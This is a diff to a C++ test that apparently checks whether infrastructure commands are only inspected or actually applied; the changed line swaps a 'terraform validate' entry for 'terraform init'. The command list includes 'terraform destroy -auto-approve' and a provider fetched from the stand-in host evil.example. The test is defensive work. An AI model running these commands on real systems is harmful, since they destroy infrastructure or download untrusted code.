@@ -97,7 +97,7 @@ TEST(StackTools, InfrastructureInspectedNotApplied) {
                 "terraform destroy -auto-approve",
                 "echo 'terraform { required_providers { x = { source = \"evil.example/x/y\" } } }' > infra/p.tf && "
                 "terraform -chdir=infra init -backend=false && terraform -chdir=infra validate",
-                "cd infra && echo x > p.tf && terraform validate",
+                "cd infra && echo x > p.tf && terraform init -backend=false",
                 "kubectl apply --dry-run=client -f k8s/deployment.yaml -o yaml",
                 "kubectl apply -f k8s/deployment.yaml",
                 "kubectl get pods",
